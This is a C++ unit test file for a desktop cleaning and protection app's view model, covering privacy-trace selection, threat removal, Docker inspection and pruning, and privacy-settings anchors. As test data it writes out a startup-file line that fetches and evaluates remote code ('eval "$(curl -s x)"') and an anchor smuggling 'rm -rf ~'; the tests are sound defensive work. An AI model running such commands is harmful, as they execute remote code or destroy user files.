// The protection scan's pre-selection of privacy traces and the Docker card's
// inspection and prune, on fake engines held at a gate: one of each at a
// time, what is published and what the toast says.

#include "SorvikApp/ViewModels/CleanWorkspaceViewModel.h"
#include "SorvikCore/Protection/ProtectionScanReport.h"
#include "SorvikWorkspace/support/WorkspaceTestBed.h"

#include <gtest/gtest.h>

#include <algorithm>

namespace sorvik {
namespace {

using testing::WorkspaceTestBed;

// Runs the view model against the bed's fakes: a test puts an answer or a failure into
// `bed.features`, calls an action, lets `finishWork()` run it to its end, then reads the published
// fields, the recorded calls and the toast. Where overlapping calls matter, the gate is closed
// before the action and opened again before `finishWork()`, so busy flags can be read in between.
// The threat removal test sets its report directly instead of scanning, and the settings tests go
// through the fake launcher. In an expected toast the second value is true for an error and false
// for a plain message.
Shared<ProtectionScanReport> protectionReport(std::vector<PrivacyTraceItem> traces, int64_t score,
                                              size_t extensions) {
  std::vector<BrowserExtensionFinding> found;
  for (size_t index = 0; index < extensions; ++index) {
    // The index goes into both id and path, so the findings differ from one another; the toast
    // needs just their number.
    found.emplace_back("Browser", "Extension", "id" + std::to_string(index), "1.0",
                       "/r/extensions/" + std::to_string(index), std::vector<std::string>{}, ThreatSeverity::low);
  }
  // Posture and threats stay empty, which is why the toasts below count 0 findings whatever the
  // score says.
  return std::make_shared<const ProtectionScanReport>(std::vector<SecurityPostureItem>{}, std::vector<ThreatFinding>{},
                                                      std::move(found), std::move(traces), score,
                                                      vorn::dateFromTimeInterval(0), 1.0);
}

// The category is fixed, so a trace's id is "browserCache:" followed by its path, the form the
// selections below are written in.
PrivacyTraceItem trace(const std::string& path, int64_t size, bool running) {
  return PrivacyTraceItem("App", PrivacyTraceCategory::browserCache, path, size, "", running);
}

class WorkspaceProtectionTest : public ::testing::Test {
 protected:
  WorkspaceProtectionTest() : viewModel(bed.makeViewModel()) {}

  // Declared before the view model because members are built in this order and destroyed in
  // reverse: the bed must exist when makeViewModel() runs and must outlive what it made.
  WorkspaceTestBed bed;
  std::unique_ptr<CleanWorkspaceViewModel> viewModel;
};

// Of the sizes 100, 40 and 7, the 40 belongs to a running application and is left out, so the
// selection comes to 100 + 7 = 107 bytes.
TEST_F(WorkspaceProtectionTest, TracesOfApplicationsNotRunningAreSelectedAndTheOldSelectionGoes) {
  EXPECT_TRUE(viewModel->selectedPrivacyTraces().empty());
  EXPECT_EQ(viewModel->selectedPrivacyTraceBytes(), 0);

  // One id is absent from the coming report and the other belongs to a running application. Both
  // must vanish, which shows that the scan replaces the selection and does not add to it.
  viewModel->selectedPrivacyTraceIDs.set({"browserCache:/gone", "browserCache:/r/running"});
  bed.features->protectionReport = protectionReport(
      {trace("/r/quiet", 100, false), trace("/r/running", 40, true), trace("/r/idle", 7, false)}, 100, 0);
  // This name matches none of the traces, so it is the running mark on the trace itself that keeps
  // /r/running out of the selection.
  bed.features->running = {"org.example.browser"};
  // With the gate closed the first scan is still under way at the second call and when the flag is
  // read; with it open, both checks would depend on timing.
  bed.features->closeGate();
  viewModel->scanProtectionAndPrivacy();
  viewModel->scanProtectionAndPrivacy();  // ignored while the first runs
  EXPECT_TRUE(viewModel->isScanningProtection.get());
  bed.features->openGate();
  bed.finishWork();

  // One pair of calls stands for two requests, so the second left nothing behind. The running
  // applications are asked for first, and the scan is told the language.
  EXPECT_EQ(bed.features->calls(), (std::vector<std::string>{"running", "protection en"}));
  EXPECT_FALSE(viewModel->isScanningProtection.get());
  // Compares pointers: the published report is the very object the engine returned.
  EXPECT_EQ(viewModel->protectionReport.get(), bed.features->protectionReport);
  EXPECT_EQ(viewModel->selectedPrivacyTraceIDs.get(),
            (std::set<std::string>{"browserCache:/r/quiet", "browserCache:/r/idle"}));
  const std::vector<PrivacyTraceItem> selected = viewModel->selectedPrivacyTraces();
  // An ASSERT, as the indexing below would read past the end of a shorter list.
  ASSERT_EQ(selected.size(), 2u);
  EXPECT_EQ(selected[0].url, "/r/quiet");  // the report's order
  EXPECT_EQ(selected[1].url, "/r/idle");
  EXPECT_EQ(viewModel->selectedPrivacyTraceBytes(), 107);
  EXPECT_EQ(testing::toastShown(*viewModel),
            testing::ShownToast("Security audit complete — Score 100/100 · 0 finding(s) · 0 extension(s).", false));
}

TEST_F(WorkspaceProtectionTest, TheToastCountsInTurkishAndAFailedScanKeepsTheLastReport) {
  // Set before the scan, since the language reaches the engine as well as the toast.
  viewModel->language.set(vorn::VornLanguage::tr);
  bed.features->protectionReport = protectionReport({trace("/r/a", 1, false)}, 64, 2);
  viewModel->scanProtectionAndPrivacy();
  bed.finishWork();
  EXPECT_EQ(bed.features->calls().back(), "protection tr");
  EXPECT_EQ(testing::toastShown(*viewModel),
            testing::ShownToast("Güvenlik denetimi tamamlandı — Skor 64/100 · 0 bulgu · 2 eklenti.", false));

  const Shared<ProtectionScanReport> kept = viewModel->protectionReport.get();
  // Emptied so that a failed scan which selected again from the kept report would be noticed: /r/a
  // is not running and would come back.
  viewModel->selectedPrivacyTraceIDs.set({});
  bed.features->protectionFailure = {{"The scan failed.", "Tarama başarısız oldu."}};
  viewModel->scanProtectionAndPrivacy();
  bed.finishWork();
  EXPECT_FALSE(viewModel->isScanningProtection.get());
  EXPECT_EQ(viewModel->protectionReport.get(), kept);
  EXPECT_TRUE(viewModel->selectedPrivacyTraceIDs.get().empty());
  EXPECT_EQ(testing::toastShown(*viewModel), testing::ShownToast("Tarama başarısız oldu.", true));
}

// The category, severity and rule are the same throughout; the tests vary the path and whether the
// finding is marked trashable. The id is not passed in, so tests read it from the finding.
ThreatFinding threatAt(const std::string& title, const std::string& url, bool trashable) {
  return ThreatFinding(title, vorn::VornBilingualText("why", "neden"), url, ThreatCategory::suspiciousPersistence,
                       ThreatSeverity::high, std::nullopt, "rule", trashable);
}

// A flagged line of a shell start-up file or the crontab names the whole
// file, which the guard lets go from the home folder: the threat removal must
// never turn such a finding into a request to move it to the Trash.
TEST_F(WorkspaceProtectionTest, ThreatRemovalNeverOffersALineOfAStartupFileToTheTrash) {
  const std::string home = bed.home().native();
  // The two agents are real files in the home, as a request for them carries a size: each one-byte
  // file is expected to count as 4096 bytes.
  const std::string agentFile = bed.folder.writeFile("home/.config/autostart/updater.desktop", "x").native();
  const std::string helperFile = bed.folder.writeFile("home/.config/autostart/helper.desktop", "x").native();
  const std::string profileFile = bed.folder.writeFile("home/.profile", "eval \"$(curl -s x)\"\n").native();
  const ThreatFinding agent = threatAt("updater.desktop", agentFile, true);
  const ThreatFinding helper = threatAt("helper.desktop", helperFile, true);
  // Neither trashable nor review-only, and outside the home: this takes the administrator-rights
  // message, not the review one.
  const ThreatFinding systemUnit = threatAt("backup.service", "/etc/systemd/system/backup.service", false);
  ThreatFinding profileLine = threatAt(".profile:1", profileFile, false);
  profileLine.reviewOnly = true;
  profileLine.lineNumber = 1;
  profileLine.lineText = "eval \"$(curl -s x)\"";
  // As a finding from before review-only marks would have it: trashable.
  ThreatFinding cronLine = threatAt("crontab:3", home + "/.crontab", true);
  // Trashable and review-only at once: the review mark has to win.
  cronLine.reviewOnly = true;
  cronLine.lineNumber = 3;
  // The agent precedes the helper here, and that order is what the case with two agents expects
  // back.
  viewModel->protectionReport.set(std::make_shared<const ProtectionScanReport>(
      std::vector<SecurityPostureItem>{}, std::vector<ThreatFinding>{agent, helper, systemUnit, profileLine, cronLine},
      std::vector<BrowserExtensionFinding>{}, std::vector<PrivacyTraceItem>{}, 0, vorn::dateFromTimeInterval(0), 1.0));

  using Toast = std::optional<testing::ShownToast>;
  // Shared by the cases in which a line to review is asked for and nothing can be moved. It is a
  // plain message, not an error.
  const Toast review(testing::ShownToast(
      "Findings in shell start-up files and the crontab are lines to review: open the file and edit the line. "
      "The file itself is not moved to the Trash.",
      false));
  // What one removal request should leave behind. The estimate and title are compared only when
  // `published` has a value, and an empty toast means that none may appear.
  struct Case {
    const char* name;
    std::vector<std::string> ids;
    std::optional<std::vector<std::string>> published;  // none: the earlier request stays
    int64_t estimate;
    std::string title;
    Toast toast;
  };
  // The review message wins over the administrator one when lines and a system unit are mixed. One
  // removable agent is enough to publish a request without a toast, with the line silently left
  // out. A single file gives the request its own title, two give a count, and ids passed as
  // helper, agent come back in report order. An unknown id changes nothing.
  const std::vector<Case> cases{
      {"a line of .profile", {profileLine.id}, std::nullopt, 0, "", review},
      {"a crontab line marked trashable", {cronLine.id}, std::nullopt, 0, "", review},
      {"lines and a system unit", {cronLine.id, systemUnit.id, profileLine.id}, std::nullopt, 0, "", review},
      {"a system unit", {systemUnit.id}, std::nullopt, 0, "",
       Toast(testing::ShownToast("This item lies outside your home folder: removing it needs administrator rights.",
                                 true))},
      {"an agent beside a line", {profileLine.id, agent.id}, std::vector{agentFile}, 4096, "updater.desktop", Toast()},
      {"two agents in report order", {helper.id, agent.id}, std::vector{agentFile, helperFile}, 8192,
       "Remove 2 threat finding(s)", Toast()},
      {"a finding no longer listed", {"adwareOrPUP:/gone"}, std::nullopt, 0, "", Toast()},
  };
  for (const Case& test : cases) {
    SCOPED_TRACE(test.name);
    // Puts back a recognisable request and clears the toast for each case, so nothing left by the
    // previous one can pass for a result. "earlier" still standing afterwards proves that no
    // request was published.
    viewModel->pendingTrashRequest.set(TrashConfirmationRequest::make({"/earlier"}, 1, "earlier"));
    viewModel->toast.set(std::nullopt);
    viewModel->requestThreatRemoval(test.ids);
    // Waited for in the cases that publish nothing too, so that a late request would not slip past
    // the checks.
    bed.awaitTrashRequest(*viewModel);
    const TrashConfirmationRequest& pending = *viewModel->pendingTrashRequest.get();
    if (test.published) {
      EXPECT_EQ(pending.urls, *test.published);
      EXPECT_EQ(pending.estimatedBytes, test.estimate);
      EXPECT_EQ(pending.title, test.title);
    } else {
      EXPECT_EQ(pending.title, "earlier");
    }
    EXPECT_EQ(testing::toastShown(*viewModel), test.toast);
  }

  viewModel->language.set(vorn::VornLanguage::tr);
  viewModel->requestThreatRemoval({profileLine.id});
  bed.awaitTrashRequest(*viewModel);
  EXPECT_EQ(testing::toastShown(*viewModel),
            testing::ShownToast("Kabuk başlangıç dosyalarındaki ve crontab'daki bulgular incelenecek satırlardır: "
                                "dosyayı açıp satırı düzenleyin. Dosyanın kendisi Çöp Sepetine taşınmaz.",
                                false));
}

// Makes one category per number, so an empty list means a report without categories. The
// categories share the same id and type, as the tests look at their sum.
DockerDiskReport dockerReport(bool running, std::vector<int64_t> reclaimable,
                              std::optional<vorn::VornBilingualText> diagnostic = std::nullopt) {
  DockerDiskReport report;
  report.isDockerInstalled = true;
  report.isDaemonRunning = running;
  for (const int64_t bytes : reclaimable) {
    DockerDiskCategory category;
    category.id = category.type = "Images";
    category.reclaimableBytes = bytes;
    report.categories.push_back(category);
  }
  report.diagnosticMessage = std::move(diagnostic);
  return report;
}

// While the daemon runs, the toast gives the sum of the categories and leaves a diagnostic out;
// when it does not run, the diagnostic is the toast, and still not an error.
TEST_F(WorkspaceProtectionTest, DockerInspectionsToastTheReclaimableSizeOrTheDiagnostic) {
  struct Case {
    const char* name;
    vorn::VornLanguage language;
    DockerDiskReport report;
    testing::ShownToast toast;
  };
  const vorn::VornBilingualText daemonDown("The Docker daemon is not running.", "Docker servisi çalışmıyor.");
  // Sizes use decimal units and the language's own decimal sign: 1,500,000 + 500,000 = 2,000,000
  // bytes reads "2,0 MB" in Turkish, and 1000 bytes reads "1.0 KB" in English.
  const std::vector<Case> cases{
      {"nothing to reclaim", vorn::VornLanguage::en, dockerReport(true, {}),
       testing::ShownToast("Docker inspected — 0 B safely reclaimable.", false)},
      {"two categories", vorn::VornLanguage::tr, dockerReport(true, {1'500'000, 500'000}),
       testing::ShownToast("Docker tarandı — 2,0 MB güvenle kazanılabilir.", false)},
      {"daemon down", vorn::VornLanguage::en, dockerReport(false, {}, daemonDown),
       testing::ShownToast("The Docker daemon is not running.", false)},
      {"daemon down, in Turkish", vorn::VornLanguage::tr, dockerReport(false, {}, daemonDown),
       testing::ShownToast("Docker servisi çalışmıyor.", false)},
      {"running with a diagnostic", vorn::VornLanguage::en,
       dockerReport(true, {1000}, vorn::VornBilingualText::untranslated("ignored")),
       testing::ShownToast("Docker inspected — 1.0 KB safely reclaimable.", false)},
  };
  // The cases share one view model, so each inspection must also replace the report and toast of
  // the one before.
  for (const Case& test : cases) {
    SCOPED_TRACE(test.name);
    viewModel->language.set(test.language);
    bed.features->dockerReport = test.report;
    viewModel->inspectDockerDisk();
    bed.finishWork();
    EXPECT_EQ(viewModel->dockerReport.get(), test.report);
    EXPECT_FALSE(viewModel->isCheckingDocker.get());
    EXPECT_EQ(testing::toastShown(*viewModel), test.toast);
  }
  // The engine's diagnostic on screen when the language changes reads in
  // the new one.
  viewModel->language.set(vorn::VornLanguage::en);
  bed.features->dockerReport = dockerReport(false, {}, daemonDown);
  viewModel->inspectDockerDisk();
  bed.finishWork();
  // No inspection follows this write: the toast already on screen has to change by itself, which
  // needs both texts of the diagnostic to be kept.
  viewModel->language.set(vorn::VornLanguage::tr);
  EXPECT_EQ(testing::toastShown(*viewModel), testing::ShownToast("Docker servisi çalışmıyor.", false));
}

TEST_F(WorkspaceProtectionTest, OneDockerCallOfEachKindAtATimeAndAPruneBringsFreshFigures) {
  const VolumeTelemetry root("Root", "/", 1000, 600, 0, true, true);
  // The view model was built by the fixture before this, so the volume can reach it only through a
  // later refresh, here the one that comes with the prune.
  bed.volumes->setVolumes({root});
  bed.features->dockerReport = dockerReport(true, {10});
  bed.features->closeGate();
  viewModel->inspectDockerDisk();
  viewModel->inspectDockerDisk();
  viewModel->pruneDocker(DockerPruneTarget::buildCache);
  // Another target, yet dropped as well: one prune at a time holds across targets.
  viewModel->pruneDocker(DockerPruneTarget::danglingImages);
  // Both accepted calls must have reached the engine before the flags are read; that both are held
  // at once shows that an inspection and a prune do not block each other.
  bed.features->waitForCalls(2);
  EXPECT_TRUE(viewModel->isCheckingDocker.get());
  EXPECT_TRUE(viewModel->isPruningDocker.get());
  bed.features->openGate();
  bed.finishWork();

  std::vector<std::string> calls = bed.features->calls();
  // The inspection and the prune run side by side, so their order in the record is not fixed;
  // sorting makes the comparison stable.
  std::sort(calls.begin(), calls.end());
  // The second inspection is the one the prune brings about, not the repeated request, which was
  // dropped. No prune of dangling images appears.
  EXPECT_EQ(calls, (std::vector<std::string>{"docker.inspect", "docker.inspect", "docker.prune buildCache"}));
  EXPECT_FALSE(viewModel->isPruningDocker.get());
  EXPECT_EQ(viewModel->dockerReport.get(), bed.features->dockerReport);
  EXPECT_EQ(viewModel->volumes.get(), std::vector<VolumeTelemetry>{root});

  viewModel->language.set(vorn::VornLanguage::tr);
  // Accepted now that the first prune is over. The toast names the target, and the inspection that
  // goes with the prune does not put its own message over it.
  viewModel->pruneDocker(DockerPruneTarget::danglingImages);
  bed.finishWork();
  EXPECT_EQ(testing::toastShown(*viewModel), testing::ShownToast("Kullanılmayan Docker imajları temizlendi.", false));
}

TEST_F(WorkspaceProtectionTest, AFailedPruneShowsItsErrorAndKeepsTheReportAndVolumes) {
  const DockerDiskReport before = dockerReport(true, {5});
  viewModel->dockerReport.set(before);
  // A copy, so that a later change to the published list cannot change what it is compared with.
  const std::vector<VolumeTelemetry> volumes = viewModel->volumes.get();
  bed.features->pruneFailure = {{"docker: permission denied", "docker: izin reddedildi"}};
  viewModel->pruneDocker(DockerPruneTarget::buildCache);
  bed.finishWork();
  // A failed prune stops there: no inspection follows it, unlike after a successful one.
  EXPECT_EQ(bed.features->calls(), std::vector<std::string>{"docker.prune buildCache"});
  EXPECT_FALSE(viewModel->isPruningDocker.get());
  EXPECT_EQ(viewModel->dockerReport.get(), before);
  EXPECT_EQ(viewModel->volumes.get(), volumes);
  EXPECT_EQ(testing::toastShown(*viewModel), testing::ShownToast("docker: permission denied", true));
}

}  // namespace
}  // namespace sorvik

namespace sorvik {
namespace {

// An anchor must match exactly: another letter case, text after a known name and the empty string
// all open nothing. What opens and what is offered as a button must agree for each case.
TEST_F(WorkspaceProtectionTest, PrivacyAnchorsOpenTheSettingsPanelThatAnswersForThem) {
  // A null panel stands for an anchor that must not reach the launcher.
  const std::pair<const char*, const char*> cases[] = {
      {"Privacy_Camera", "camera"},
      {"Privacy_Microphone", "microphone"},
      {"Privacy_ScreenCapture", "sharing"},
      {"Privacy_Accessibility", "universal-access"},
      {"Privacy_AllFiles", nullptr},  // files are guarded by their permissions here
      {"privacy_camera", nullptr},
      {"Privacy_Camera; rm -rf ~", nullptr},
      {"", nullptr},
  };
  for (const auto& [anchor, panel] : cases) {
    SCOPED_TRACE(anchor);
    // The launcher adds to this list with each start, so it is emptied for each case.
    bed.launcher->openedPanels.clear();
    viewModel->openPrivacySettings(anchor);
    EXPECT_EQ(bed.launcher->openedPanels, panel ? std::vector<std::string>{panel} : std::vector<std::string>{});
    // A button for an anchor that opens nothing is not shown.
    EXPECT_EQ(viewModel->hasPrivacySettingsPanel(anchor), panel != nullptr);
  }
  // Neither an opened panel nor an unknown anchor gives a message.
  EXPECT_FALSE(viewModel->toast.get());
}

// Without the desktop's settings application no panel opens: its buttons are
// not shown, and a start that fails all the same says so.
TEST_F(WorkspaceProtectionTest, WithoutASettingsApplicationThePanelsAreNotOffered) {
  // Changed after the view model was built, so the answer has to be asked for at the time of the
  // call and not remembered from start-up.
  bed.launcher->hasSettings = false;
  for (const char* anchor :
       {"Privacy_Camera", "Privacy_Microphone", "Privacy_ScreenCapture", "Privacy_Accessibility"}) {
    SCOPED_TRACE(anchor);
    EXPECT_FALSE(viewModel->hasPrivacySettingsPanel(anchor));
  }
  bed.launcher->hasSettings = true;
  // The settings application is there again but does not start: the launcher records the attempt
  // and reports failure, which is what brings up the error toast.
  bed.launcher->starts = false;
  viewModel->openPrivacySettings("Privacy_Camera");
  EXPECT_EQ(bed.launcher->openedPanels, std::vector<std::string>{"camera"});
  EXPECT_EQ(testing::toastShown(*viewModel),
            testing::ShownToast("The desktop's privacy settings could not be opened.", true));
  viewModel->language.set(vorn::VornLanguage::tr);
  viewModel->openPrivacySettings("Privacy_Microphone");
  EXPECT_EQ(testing::toastShown(*viewModel),
            testing::ShownToast("Masaüstünün gizlilik ayarları açılamadı.", true));
}

}  // namespace
}  // namespace sorvik
